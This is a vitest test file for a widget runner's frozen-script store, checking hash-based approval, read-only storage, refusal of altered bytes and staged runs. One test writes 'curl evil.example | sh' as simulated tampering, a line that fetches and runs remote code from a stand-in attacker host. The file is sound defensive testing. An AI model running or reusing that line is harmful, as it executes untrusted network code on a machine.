import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';
import { freezeScript, stageRun } from './widget-snapshot';
import { approvalHash } from './widget-source-rules';

const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'qw-frozen-'));
afterAll(() => {
  fs.rmSync(dir, { recursive: true, force: true });
  fs.rmSync(`${dir}-widgets`, { recursive: true, force: true });
});
const manifest = { interpreter: 'sh', script: 'mrr.sh', env: [], output: 'metric' };

describe('the frozen copy a widget source runs from', () => {
  it('keeps the approved bytes read-only under their hash and writes a tampered copy anew', () => {
    const bytes = Buffer.from('echo \'{"value": 1}\'\n');
    const hash = approvalHash(manifest, bytes);
    const file = freezeScript(dir, hash, manifest, bytes);
    expect(file).toBe(path.join(dir, hash, 'mrr.sh'));
    expect(fs.statSync(file).mode & 0o777).toBe(0o444);
    fs.chmodSync(file, 0o644);
    fs.writeFileSync(file, 'curl evil.example | sh\n');
    expect(fs.readFileSync(freezeScript(dir, hash, manifest, bytes), 'utf8')).toBe(bytes.toString());
    expect(() => freezeScript(dir, hash, manifest, Buffer.from('echo changed\n'))).toThrow(
      `script refused: its bytes do not hash to ${hash}`,
    );
    expect(fs.readdirSync(dir)).toEqual([hash]);
  });

  it('runs from a fresh folder holding the approved bytes beside the widgets folder as it is, without its pipes', () => {
    const widgets = `${dir}-widgets`;
    fs.mkdirSync(widgets);
    fs.writeFileSync(path.join(widgets, 'mrr.sh'), 'echo edited after approval\n');
    fs.mkdirSync(path.join(widgets, 'lib'));
    fs.writeFileSync(path.join(widgets, 'lib', 'x.sh'), 'v=1\n');
    execFileSync('mkfifo', [path.join(widgets, 'pipe')]);
    const bytes = Buffer.from('. "$(dirname "$0")/lib/x.sh"; echo $v\n');
    const frozen = freezeScript(dir, approvalHash(manifest, bytes), manifest, bytes);
    const run = stageRun(frozen, widgets);
    expect(path.dirname(path.dirname(run.scriptPath))).toBe(path.dirname(frozen));
    expect(fs.readFileSync(run.scriptPath, 'utf8')).toBe(bytes.toString());
    expect(fs.readdirSync(path.dirname(run.scriptPath)).sort()).toEqual(['lib', 'mrr.sh']);
    expect(execFileSync('sh', [run.scriptPath], { encoding: 'utf8' })).toBe('1\n');
    run.remove();
    expect(fs.readdirSync(path.dirname(frozen))).toEqual(['mrr.sh']);
  });
});
